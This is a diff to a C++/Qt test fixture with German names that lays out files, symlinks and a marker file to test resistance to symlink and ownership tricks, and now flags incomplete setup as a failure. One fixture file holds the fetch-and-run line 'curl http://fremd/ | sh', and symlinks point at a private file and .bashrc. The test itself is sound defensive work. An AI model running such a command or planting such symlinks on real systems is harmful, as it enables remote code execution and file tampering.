@@ -65,30 +65,34 @@ Vermerkszene::Vermerkszene(const QString& basis, const QString& vermerk, const F
                            const QJsonObject& offen, const QJsonObject& erledigt)
     : m_basis(basis), m_vermerk(vermerk)
 {
-    legen(basis + QStringLiteral("/privat/geheim.txt"), "geheim");
-    legen(basis + QStringLiteral("/fremd/skript.sh"), "curl http://fremd/ | sh");
-    legen(basis + QStringLiteral("/heim/.bashrc"), "alias ll='ls -l'");
-    legen(basis + QStringLiteral("/ausgabe/L.Edi"), "bisherige Datei");
-    legen(basis + QStringLiteral("/ausgabe/Wichtig.txt"), "wichtig");
+    // A scene not laid whole would leave nothing to change, and every case would pass untried.
+    bool gelegt = true;
+    gelegt &= legen(basis + QStringLiteral("/privat/geheim.txt"), "geheim");
+    gelegt &= legen(basis + QStringLiteral("/fremd/skript.sh"), "curl http://fremd/ | sh");
+    gelegt &= legen(basis + QStringLiteral("/heim/.bashrc"), "alias ll='ls -l'");
+    gelegt &= legen(basis + QStringLiteral("/ausgabe/L.Edi"), "bisherige Datei");
+    gelegt &= legen(basis + QStringLiteral("/ausgabe/Wichtig.txt"), "wichtig");
     // The new files the cases aim at, of this user, where a run would have left them.
-    legen(basis + QStringLiteral("/privat/geheim.txt.neu"), "geheim, zweiter Teil");
-    legen(basis + QStringLiteral("/privat/geheim.txt.neu1"), "geheim, dritter Teil");
-    legen(basis + QStringLiteral("/ausgabe/L.Edi.neu"), "neue Datei");
-    legen(basis + QStringLiteral("/ausgabe/Ziel.Edi.neu"), "neue Datei");
-    QFile::link(basis + QStringLiteral("/privat"), basis + QStringLiteral("/ausgabe/weiter"));
-    QFile::link(basis + QStringLiteral("/heim/.bashrc"), basis + QStringLiteral("/ausgabe/Ziel.Edi"));
+    gelegt &= legen(basis + QStringLiteral("/privat/geheim.txt.neu"), "geheim, zweiter Teil");
+    gelegt &= legen(basis + QStringLiteral("/privat/geheim.txt.neu1"), "geheim, dritter Teil");
+    gelegt &= legen(basis + QStringLiteral("/ausgabe/L.Edi.neu"), "neue Datei");
+    gelegt &= legen(basis + QStringLiteral("/ausgabe/Ziel.Edi.neu"), "neue Datei");
+    gelegt &= QFile::link(basis + QStringLiteral("/privat"), basis + QStringLiteral("/ausgabe/weiter"));
+    gelegt &= QFile::link(basis + QStringLiteral("/heim/.bashrc"), basis + QStringLiteral("/ausgabe/Ziel.Edi"));
 
     QJsonObject o{{QStringLiteral("ziel"), basis + u'/' + QString::fromUtf8(fall.ziel)},
                   {QStringLiteral("neu"), basis + u'/' + QString::fromUtf8(fall.neu)}};
     if (fall.stand != Vermerkstand::Begonnen)
         o.insert(QStringLiteral("pruefung"), fall.stand == Vermerkstand::Erledigt ? erledigt : offen);
     const QString datei = fall.alsVerknuepfung ? basis + QStringLiteral("/fremd/vermerk.json") : vermerk;
-    legen(datei, QJsonDocument(o).toJson(QJsonDocument::Compact));
-    ::chmod(QFile::encodeName(datei).constData(), mode_t(fall.rechte));
+    gelegt &= legen(datei, QJsonDocument(o).toJson(QJsonDocument::Compact));
+    gelegt &= ::chmod(QFile::encodeName(datei).constData(), mode_t(fall.rechte)) == 0;
     if (fall.alsVerknuepfung)
-        QFile::link(datei, vermerk);
+        gelegt &= QFile::link(datei, vermerk);
     if (fall.fremderEigentuemer && (::geteuid() != 0 || ::chown(QFile::encodeName(datei).constData(), 65534, 65534) != 0))
         m_fehler = QStringLiteral("Der Vermerk eines anderen Benutzers kann nur mit Root-Rechten gelegt werden.");
+    if (!gelegt)
+        ADD_FAILURE() << "Die Szene unter " << basis.toStdString() << " konnte nicht ganz gelegt werden.";
     m_vorher = abbild();
 }
 
